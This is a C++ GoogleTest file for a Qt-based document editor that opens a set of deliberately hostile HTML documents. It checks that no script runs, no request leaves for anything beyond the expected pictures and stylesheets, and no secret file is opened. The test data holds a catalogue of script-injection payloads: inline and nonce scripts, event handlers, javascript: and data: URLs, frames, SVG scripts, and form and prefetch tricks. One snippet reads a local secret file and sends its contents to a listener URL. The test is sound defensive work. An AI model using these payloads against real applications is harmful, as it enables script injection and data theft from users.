// HostileDocumentsWindow_test.cpp - documents written to attack the writer who opens them, each
// opened in the real window on a desktop with a window manager, typed into and saved twice: no
// script of theirs runs, in the page or any frame; a listener the test starts is asked for
// nothing but the pictures a document shows; no file named for a script, a frame, a plugin or an
// import is opened; the model and the saved files hold the document and what the writer typed,
// nothing else. A page of a site is shown with the site's own sheets. Pictures go to
// build/snapshots/scrivane/.
#include <gtest/gtest.h>

#include <QApplication>
#include <QImage>
#include <QTest>
#include <QWebEngineView>

#include <sys/inotify.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "editor/container/tests/qt/ContainerTestFiles.h"
#include "editor/container/tests/qt/ContainerTestWindow.h"
#include "editor/media/tests/PictureServer.h"
#include "platform/dom/qt/EditingView.h"

using scrivane::container::ContainerOptions;
using scrivane::container::testing::OpenWindow;
using scrivane::container::testing::Read;
using scrivane::container::testing::SnapshotPath;
using scrivane::testing::PictureServer;
namespace fs = std::filesystem;

namespace {

std::string replaced(std::string text, const std::string& what, const std::string& with) {
    for (std::size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + with.size()))
        text.replace(at, what.size(), with);
    return text;
}

// The test's own web server (its pictures and sheets) and a folder of files no document may open.
struct Ground {
    fs::path root = fs::temp_directory_path() / ("scrivane-hostile-" + std::to_string(::getpid()));
    fs::path web = root / "web", secret = root / "secret";
    std::unique_ptr<PictureServer> server;
    int watch = -1;

    Ground() {
        fs::create_directories(web / "site");
        fs::create_directories(secret);
        QImage picture(24, 16, QImage::Format_RGB32);
        picture.fill(qRgb(40, 120, 200));
        picture.save(QString::fromStdString((web / "pic.png").string()));
        std::ofstream(web / "site.css") << "body { background-color: rgb(1, 2, 3); color: rgb(250, 250, 250) }";
        std::ofstream(web / "site" / "site.css") << "body { background-color: rgb(4, 5, 6) }";
        for (const char* name : {"s.js", "f.html", "data.txt", "obj.bin", "import.html", "prefetch.txt", "form.txt"})
            std::ofstream(secret / name) << "SECRET-" << name;
        server = std::make_unique<PictureServer>(web);
        // Every opening of a file of the folder from now on is recorded.
        watch = inotify_init1(IN_NONBLOCK);
        inotify_add_watch(watch, secret.c_str(), IN_OPEN | IN_ACCESS);
    }
    ~Ground() {
        if (watch >= 0) ::close(watch);
        server.reset();
        std::error_code ec;
        fs::remove_all(root, ec);
    }
    // The names of the folder's files opened since the watch began.
    std::vector<std::string> opened() {
        std::vector<std::string> names;
        alignas(inotify_event) char buffer[8192];
        for (;;) {
            const ssize_t n = ::read(watch, buffer, sizeof buffer);
            if (n <= 0) break;
            for (char* at = buffer; at < buffer + n;) {
                auto* event = reinterpret_cast<inotify_event*>(at);
                names.push_back(event->len ? event->name : "(the folder)");
                at += sizeof(inotify_event) + event->len;
            }
        }
        return names;
    }
    // The document with {L} the listener's address and {S} the secret folder's file address.
    std::string fill(const std::string& markup) const {
        return replaced(replaced(markup, "{L}", server->url("")), "{S}", "file://" + secret.string());
    }
};

struct Hostile {
    const char* name;
    std::string body;
};

// Each would, if it ran or loaded, ask the listener for a path beginning "/leak", open a file of
// the secret folder, or speak to the view as its page does ("scrv:html"), replacing the document.
const std::string kSpeak = "parent.console.log('scrv:html <p>owned</p>');console.log('scrv:html <p>owned</p>');";
const std::string kLeak = "new Image().src='{L}/leak-img';fetch('{L}/leak-fetch');fetch('{S}/data.txt')"
                          ".then(function(r){return r.text()}).then(function(t){fetch('{L}/leak-file?'+t)});";
const std::vector<Hostile> kHostile = {
    {"srcdoc_frame_with_the_old_nonce",
     "<iframe srcdoc=\"<script nonce='scrv'>" + kSpeak + kLeak + "</script>\"></iframe>"},
    {"frame_from_the_listener", "<iframe src=\"{L}/leak-frame.html\"></iframe><frameset></frameset>"},
    {"nested_frames",
     "<iframe srcdoc=\"<iframe src='{L}/leak-nested.html'></iframe><iframe srcdoc='<script>" + kLeak +
         "</script>'></iframe>\"></iframe><iframe src=\"{S}/f.html\"></iframe>"},
    {"every_script_kind",
     "<script>" + kSpeak + kLeak + "</script><script nonce=\"scrv\">" + kSpeak + kLeak +
         "</script><script type=\"module\" nonce=\"scrv\">import '{L}/leak-module.js';</script>"
         "<script src=\"{L}/leak-src.js\"></script><script src=\"{S}/s.js\"></script>"
         "<script defer src=\"{L}/leak-defer.js\"></script><script type=\"text/vbscript\">MsgBox 1</script>"},
    {"event_handlers",
     "<img src=\"missing.png\" onerror=\"" + kLeak + "\"><div onmouseover=\"" + kLeak +
         "\">hover</div><input autofocus onfocus=\"" + kLeak + "\"><details open ontoggle=\"" + kLeak +
         "\"><summary>s</summary></details>"},
    {"javascript_and_data_addresses",
     "<a href=\"javascript:" + kLeak + "\">link</a><iframe src=\"javascript:" + kLeak +
         "\"></iframe><iframe src=\"data:text/html,<script>" + kLeak + "</script>\"></iframe>"
         "<object data=\"data:text/html,<script>" + kLeak + "</script>\"></object>"
         "<embed src=\"{L}/leak-embed.swf\"><object data=\"{S}/obj.bin\"></object>"},
    {"meta_refresh", "<meta http-equiv=\"refresh\" content=\"0;url={L}/leak-refresh\">"},
    {"base", "<base href=\"{L}/leak-base/\"><img src=\"relative.png\">"},
    {"link_import_and_prefetch",
     "<link rel=\"import\" href=\"{L}/leak-import.html\"><link rel=\"import\" href=\"{S}/import.html\">"
     "<link rel=\"prefetch\" href=\"{L}/leak-prefetch\"><link rel=\"prefetch\" href=\"{S}/prefetch.txt\">"
     "<link rel=\"preload\" as=\"script\" href=\"{L}/leak-preload.js\"><link rel=\"modulepreload\" "
     "href=\"{L}/leak-modulepreload.js\"><link rel=\"dns-prefetch preconnect\" href=\"{L}/leak-connect\">"},
    {"forms_that_submit",
     "<form action=\"{L}/leak-form\" method=\"post\"><input name=\"q\" value=\"x\"><input type=\"submit\" "
     "value=\"Go\"></form><form action=\"{S}/form.txt\"><button>Go</button></form>"
     "<button form=\"nowhere\" formaction=\"{L}/leak-formaction\">b</button>"},
    {"svg_and_mathml_with_scripts",
     "<svg width=\"40\" height=\"20\" onload=\"" + kLeak + "\"><script>" + kSpeak + kLeak +
         "</script><script href=\"{L}/leak-svg.js\"></script><a href=\"javascript:" + kLeak +
         "\"><text y=\"12\">t</text></a><foreignObject><iframe src=\"{L}/leak-foreign.html\"></iframe>"
         "</foreignObject><animate onbegin=\"" + kLeak + "\" attributeName=\"x\" dur=\"1s\"/></svg>"
         "<math><maction actiontype=\"statusline\"><mi href=\"javascript:" + kLeak + "\">x</mi></maction></math>"},
    {"css_url_to_a_file_address",
     "<p style=\"background: url('{S}/../web/pic.png')\">background</p>"
     "<style>p { background-image: url(\"file:///etc/hostname\") } @import url('{L}/site.css');</style>"},
};

// Waits until the listener was asked for the path (and answers whether it was).
bool askedFor(OpenWindow& w, PictureServer& server, const std::string& path) {
    return w.until([&] {
        const auto asked = server.asked();
        return std::find(asked.begin(), asked.end(), path) != asked.end();
    });
}

// The user clicks into the word and goes to the end of its paragraph.
void caretAfter(OpenWindow& w, const std::string& word) {
    for (int i = 0; i < 3; ++i) {
        QTest::mouseClick(w.input(), Qt::LeftButton, {}, w.wordAt(word));
        auto& r = w.dom().selection().range();
        if (w.until([&] { return r.start.node && r.start.node->isText() &&
                                 r.start.node->textContent().find(word) != std::string::npos; }, 10000))
            break;
    }
    QWidget* to = QApplication::focusWidget();
    QTest::keyClick(to ? to : w.input(), Qt::Key_End);
    w.settle();
}

void type(OpenWindow& w, const QString& text) {
    QWidget* to = QApplication::focusWidget();
    QTest::keyClicks(to ? to : w.input(), text);
    w.settle();
}

TEST(HostileDocumentsWindow, NothingRunsOrLoadsAndTheSavesHoldWhatTheWriterTyped) {
    // Each case on its own: one that fails leaves the others to run.
    const auto check = [](const Hostile& hostile) {
        SCOPED_TRACE(hostile.name);
        Ground ground;
        const std::string body = "<p>Start</p>" + ground.fill(hostile.body) + "<p><img src=\"" +
                                 ground.server->url("/pic.png") + "\" alt=\"site\"></p>";
        OpenWindow w(body);
        // The picture after the document's attack has come: the page has read the document through.
        ASSERT_TRUE(askedFor(w, *ground.server, "/pic.png"));
        ASSERT_TRUE(w.until([&] {
            return w.view->evaluate("String(document.querySelector('img[alt=site]').naturalWidth)") == "24";
        }));

        caretAfter(w, "Start");
        type(w, " one");
        const std::string first = w.save();
        type(w, " two");
        const std::string second = w.save();
        w.view->grabRendered().save(QString::fromStdString(SnapshotPath(std::string("hostile_") + hostile.name)));

        // The document as it came (its scripts kept, as text), with what the writer typed and
        // nothing else: a page's message would have replaced it with "owned".
        EXPECT_EQ(first.rfind("<p>Start one</p>", 0), 0u) << first;
        EXPECT_NE(first.find("/pic.png"), std::string::npos) << first;
        EXPECT_EQ(second, replaced(first, "<p>Start one</p>", "<p>Start one two</p>"));
        EXPECT_EQ(w.dom().body()->innerText().rfind("Start one two", 0), 0u);
        EXPECT_EQ(first.find("SECRET"), std::string::npos);
        // The listener was asked for the document's pictures and sheets, nothing else.
        for (const std::string& path : ground.server->asked())
            EXPECT_TRUE(path == "/pic.png" || path == "/site.css") << "asked for " << path;
        for (const std::string& name : ground.opened()) ADD_FAILURE() << "opened " << name;
    };
    for (const Hostile& hostile : kHostile) check(hostile);
}

// A page of a site, read against the site's address or from it, shows with its own sheets, named
// from the site's root or beside the page; the test's listener serves them.
TEST(HostileDocumentsWindow, APageOfASiteShowsWithItsOwnSheets) {
    struct Case {
        const char* name;
        const char* href;
        bool fromTheSite;  // read from its address, not from a file given a base address
        const char* sheet;
        const char* background;
    };
    const Case cases[] = {
        {"from_the_root_with_a_base", "/site.css", false, "/site.css", "rgb(1, 2, 3)"},
        {"beside_the_page_with_a_base", "site.css", false, "/site/site.css", "rgb(4, 5, 6)"},
        {"from_the_root_read_from_the_site", "/site.css", true, "/site.css", "rgb(1, 2, 3)"},
    };
    const auto check = [](const Case& c) {
        SCOPED_TRACE(c.name);
        Ground ground;
        const std::string page = std::string("<html><head><title>Site page</title><link rel=\"stylesheet\" href=\"") +
                                 c.href + "\"></head><body><p>On the site</p></body></html>";
        std::ofstream(ground.web / "site" / "page.html") << page;
        const std::string address = ground.server->url("/site/page.html");
        OpenWindow w(OpenWindow::File{"page.html", page}, "", false, [&](ContainerOptions& options) {
            if (c.fromTheSite) {
                options.saveAs = options.document;
                options.document = address;
            } else {
                options.baseURL = address;
            }
        });
        ASSERT_TRUE(askedFor(w, *ground.server, c.sheet));
        EXPECT_TRUE(w.until([&] {
            return w.view->evaluate("getComputedStyle(document.body).backgroundColor") == c.background;
        })) << w.view->evaluate("getComputedStyle(document.body).backgroundColor");
        w.view->grabRendered().save(QString::fromStdString(SnapshotPath(std::string("site_sheets_") + c.name)));
        // The sheet is shown, not saved into the page.
        caretAfter(w, "site");
        type(w, " today");
        EXPECT_EQ(w.save(), "<p>On the site today</p>");
        EXPECT_EQ(Read(w.page).find("background-color"), std::string::npos);
    };
    for (const Case& c : cases) check(c);
}

}  // namespace
